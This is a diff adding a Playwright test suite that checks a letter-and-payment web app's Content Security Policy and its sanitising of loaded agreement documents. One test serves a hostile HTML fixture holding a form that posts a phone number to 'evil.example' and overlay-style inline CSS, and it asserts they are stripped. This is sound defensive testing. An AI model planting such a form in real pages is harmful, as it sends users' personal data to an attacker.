@@ -1,0 +1,148 @@
+import type { Page, TestInfo } from '@playwright/test'
+import { test, expect, service, openApp, openAppLoggedIn, toast, topLayer } from './fixtures'
+import { contentInput, openLetter, phoneInput, sendButton, sendTimeRow } from './letterScreen'
+import { E2E_SERVICE_URL } from '../../scripts/ports.mjs'
+
+/** Every CSP violation of the page, as the browser reports it on the console and as the page sees it. */
+function watchViolations(page: Page): string[] {
+  const violations: string[] = []
+  page.on('console', (message) => {
+    if (/Content Security Policy/i.test(message.text())) violations.push(message.text())
+  })
+  void page.addInitScript(() => {
+    document.addEventListener('securitypolicyviolation', (event) => {
+      console.error(`Content Security Policy violation: ${event.violatedDirective} ${event.blockedURI}`)
+    })
+  })
+  return violations
+}
+
+async function look(page: Page, testInfo: TestInfo, name: string): Promise<void> {
+  await page.screenshot({ path: testInfo.outputPath(`${name}.png`) })
+}
+
+const cashier = (page: Page) => page.getByRole('alertdialog', { name: '模拟收银台' })
+const payOverlay = (page: Page) => page.getByTestId('pay-type-overlay')
+
+async function leave(page: Page, route: string): Promise<void> {
+  await page.goBack()
+  await expect(page.locator(`.nav-layer[data-route="${route}"]`)).toHaveCount(0)
+}
+
+test.describe('the Content Security Policy', () => {
+  test('should hold the policy: own scripts and styles, the configured service only, no objects, no base URI', async ({ page }) => {
+    await openApp(page)
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
+    const origin = new URL(E2E_SERVICE_URL).origin
+    expect(policy).toBe(
+      `default-src 'self'; script-src 'self'; style-src 'self'; connect-src 'self' ${origin}; ` +
+        `img-src 'self' data: blob: https: ${origin}; font-src 'self' data:; object-src 'none'; base-uri 'none'; form-action 'none'`,
+    )
+  })
+
+  test('should let a new user reach every screen without a violation', async ({ page }, testInfo) => {
+    const violations = watchViolations(page)
+    await openApp(page, { privacyAgreed: null })
+    const consent = page.getByRole('dialog', { name: '隐私政策提示' })
+    await expect(consent).toBeVisible()
+    await look(page, testInfo, 'consent')
+    await consent.getByRole('button', { name: '《用户协议》' }).click()
+    await expect(topLayer(page)).toHaveAttribute('data-route', '/userAgreement')
+    await expect(page.locator('.html-document h1')).toBeVisible()
+    await leave(page, '/userAgreement')
+    await consent.getByRole('button', { name: '同意', exact: true }).click()
+
+    for (const tab of ['文案', '我的', '写信']) {
+      await page.getByRole('tab', { name: tab }).click()
+      await expect(page.getByRole('tabpanel', { name: tab })).toBeVisible()
+      await look(page, testInfo, `tab-${tab}`)
+    }
+    await page.getByRole('button', { name: '联系客服' }).click()
+    await page.getByRole('alertdialog', { name: '温馨提示' }).getByRole('button', { name: '好的' }).click()
+
+    await page.getByRole('button', { name: '去写信' }).click()
+    await expect(topLayer(page)).toHaveAttribute('data-route', '/login')
+    const login = topLayer(page)
+    for (const [link, route] of [
+      ['《用户协议》', '/userAgreement'],
+      ['《隐私政策》', '/privacyPolicy'],
+      ['《儿童隐私保护声明》', '/childrenPrivacy'],
+    ]) {
+      await login.getByRole('button', { name: link }).click()
+      await expect(topLayer(page)).toHaveAttribute('data-route', route)
+      await expect(page.locator('.html-document h1')).toBeVisible()
+      await look(page, testInfo, route.slice(1))
+      await leave(page, route)
+    }
+    await login.getByPlaceholder('请输入手机号').fill('13800138000')
+    await login.locator('.login__code-button').click()
+    await expect(toast(page)).toHaveText('验证码已发送')
+    await login.getByPlaceholder('请输入验证码').fill(await service.smsCode('13800138000'))
+    await login.getByRole('checkbox').click()
+    await look(page, testInfo, 'login')
+    await login.locator('.login__submit').click()
+    await expect(page.locator('.nav-layer')).toHaveCount(1, { timeout: 3000 })
+    await page.getByRole('button', { name: '去传话' }).click()
+    await expect(topLayer(page)).toHaveAttribute('data-route', '/rgch')
+    await leave(page, '/rgch')
+    expect(violations).toEqual([])
+  })
+
+  test('should let a logged-in user write, preview and pay a letter without a violation', async ({ page }, testInfo) => {
+    const violations = watchViolations(page)
+    await openAppLoggedIn(page, { balance: 3 })
+    await openLetter(page)
+    for (const [open, heading, close] of [
+      ['使用帮助', '使用帮助', '关闭'],
+      ['预览信息', null, '关闭预览'],
+      ['《用户协议》', '用户协议', '阅读完成并同意'],
+    ] as const) {
+      await page.getByRole('button', { name: open }).click()
+      if (heading) await expect(page.getByRole('heading', { name: heading })).toBeVisible()
+      await look(page, testInfo, `letter-${open}`)
+      await page.getByRole('button', { name: close, exact: true }).click()
+    }
+    await sendTimeRow(page).click()
+    await expect(page.getByRole('button', { name: '确定' })).toBeVisible()
+    await look(page, testInfo, 'letter-picker')
+    await page.getByRole('button', { name: '取消' }).click()
+
+    // "阅读完成并同意" has ticked the agreement already.
+    await phoneInput(page).fill('13912345678')
+    await contentInput(page).fill('你好')
+    await sendButton(page).click()
+    await expect(payOverlay(page)).toBeVisible()
+    await look(page, testInfo, 'letter-pay-type')
+    await payOverlay(page).getByRole('button', { name: '立即支付' }).click()
+    await expect(cashier(page)).toContainText('¥0.99')
+    await expect(cashier(page).getByRole('button')).toHaveText(['确认支付', '取消支付', '模拟失败', '支付处理中'])
+    await look(page, testInfo, 'cashier')
+    await cashier(page).getByRole('button', { name: '确认支付' }).click()
+    const success = page.getByRole('alertdialog', { name: '支付成功' })
+    await expect(success).toBeVisible()
+    await look(page, testInfo, 'letter-paid')
+    await success.getByRole('button', { name: '查看状态' }).click()
+    await expect(topLayer(page)).toHaveAttribute('data-route', '/letterList')
+    expect(violations).toEqual([])
+  })
+
+  test('should render a document without its forms, inputs, buttons and inline styles', async ({ page }) => {
+    await page.route('**/assets/html/user-agreement.html', (route) =>
+      route.fulfill({
+        contentType: 'text/html; charset=utf-8',
+        body:
+          '<!DOCTYPE html><html lang="zh-CN"><head><meta charset="UTF-8"><title>协议</title></head><body>' +
+          '<h1 style="color: red">用户协议</h1><p style="position: fixed; inset: 0">正文</p>' +
+          '<form action="https://evil.example/"><input name="phone" value="13800138000"><button>提交</button></form>' +
+          '</body></html>',
+      }),
+    )
+    await openApp(page, { privacyAgreed: null })
+    await page.getByRole('dialog', { name: '隐私政策提示' }).getByRole('button', { name: '《用户协议》' }).click()
+    const document = page.locator('.html-document')
+    await expect(document.getByRole('heading', { name: '用户协议' })).toBeVisible()
+    await expect(document.getByText('正文')).toBeVisible()
+    await expect(document.locator('form, input, button, [style]')).toHaveCount(0)
+    await expect(document.getByRole('heading', { name: '用户协议' })).not.toHaveCSS('color', 'rgb(255, 0, 0)')
+  })
+})
